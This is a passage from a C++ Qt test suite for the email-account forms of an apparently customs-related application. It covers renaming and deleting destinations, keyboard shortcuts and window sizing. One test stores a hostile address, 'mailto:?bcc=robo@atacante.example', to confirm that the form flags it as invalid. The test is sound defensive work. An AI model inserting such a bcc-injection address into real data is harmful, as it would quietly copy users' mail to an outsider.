    // is read again.
    ASSERT_TRUE(gl_destinos->cargo(QStringLiteral("Rivera")));
    EXPECT_EQ(gl_destinos->casilla, QStringLiteral("aduana@rivera.example"));
    // Two rows are the renamed destination and Rivera. A rename that inserted the new name and
    // left the old one would give three.
    EXPECT_EQ(cuento(QStringLiteral("carga037")), 2);

    elijo_fila(f.destino, QStringLiteral("Rivera"));
    QTest::mouseClick(f.btnEliminarDestino, Qt::LeftButton);
    EXPECT_EQ(columna(f.destino, 0), QStringList{"Chuy Norte"});
    EXPECT_EQ(grabador.textos(TipoMensaje::Confirmacion), std::vector<QString>{"Seguro quiere eliminar la cuenta Rivera?"});

    // A row stored before addresses were checked as they are now is reported when it is opened.
    grabador.limpio();
    // Saved through gl_destinos, which lets the unusable address in. The form is loaded again
    // because its list was filled before this row existed.
    destino(QStringLiteral("Vieja"), QStringLiteral("mailto:?bcc=robo@atacante.example"), kRivera);
    f.CargoForm();
    {
        PasosDialogos pasos;
        pasos.luego<Tcuenta>([&](Tcuenta* d) {
            // The dialog shows the address just as it is stored so that it can be corrected. It is
            // closed without accepting, so the one error expected below comes from opening it.
            EXPECT_EQ(d->casilla->text(), QStringLiteral("mailto:?bcc=robo@atacante.example"));
            d->reject();
        });
        elijo_fila(f.destino, QStringLiteral("Vieja"));
        QTest::mouseClick(f.btnModificarDestino, Qt::LeftButton);
    }
    EXPECT_EQ(errores(), std::vector<QString>{mensaje_casilla_guardada_invalida(QStringLiteral("Vieja"),
                                                                                QStringLiteral("mailto:?bcc=robo@atacante.example"))});
}

// The three forms fit a 1366x728 work area, Escape closes them, and the context-menu key opens
// the address lists' pop-ups.
TEST_P(FormulariosCorreo, TecladoYTamano)
{
    TfrmDireccCorreo d;
    d.CargoForm();
    d.show();
    for (auto [lista, menu] : {std::pair{d.origen, d.PopupOrigen}, std::pair{d.destino, d.PopupDestino}}) {
        lista->setFocus();
        // The event is built with the reason Keyboard and sent to the list itself, with the same
        // point in local and in screen coordinates. The menu is hidden before the next round so
        // that it does not hold the input.
        QContextMenuEvent e(QContextMenuEvent::Keyboard, QPoint(5, 5), lista->mapToGlobal(QPoint(5, 5)));
        QApplication::sendEvent(lista, &e);
        EXPECT_TRUE(menu->isVisible()) << lista->objectName().toStdString();
        menu->hide();
    }
    TfrmEnviarCorreo e(maestros);
    Tcuenta c;
    for (QDialog* w : std::initializer_list<QDialog*>{&d, &e, &c}) {
        w->show();
        EXPECT_LE(w->frameGeometry().width(), 1366) << w->objectName().toStdString();
        EXPECT_LE(w->frameGeometry().height(), 728) << w->objectName().toStdString();
        // The minimum size is checked besides the size on screen: a layout that needs more than
        // 728 could not be made to fit by resizing the window.
        EXPECT_LE(w->minimumSizeHint().height(), 728) << w->objectName().toStdString();
        QTest::keyClick(w, Qt::Key_Escape);
        EXPECT_EQ(w->result(), QDialog::Rejected) << w->objectName().toStdString();
        // The result alone would prove little, since Rejected is also the initial value; it is the
        // hidden window that shows Escape closed it.
        EXPECT_FALSE(w->isVisible()) << w->objectName().toStdString();
    }
    // The widgets must be reachable by object name and not just as members. The accounts test
    // depends on those names too, when it compares the focused field.
    for (const char* nombre : {"de", "para", "empresas", "fecha", "lsvLineas", "BitBtn1", "BitBtn2"})
        EXPECT_NE(e.findChild<QWidget*>(QLatin1String(nombre)), nullptr) << nombre;
    for (const char* nombre : {"nombre", "casilla", "servidor", "usuario", "pre", "aduanas", "datos_origen", "datos_destino"})
        EXPECT_NE(c.findChild<QWidget*>(QLatin1String(nombre)), nullptr) << nombre;
}

// TEST_P only defines the cases; they run once the suite is instantiated with its parameters,
// which is done here for the fixture above.
INSTANCIO_MOTORES(FormulariosCorreo);
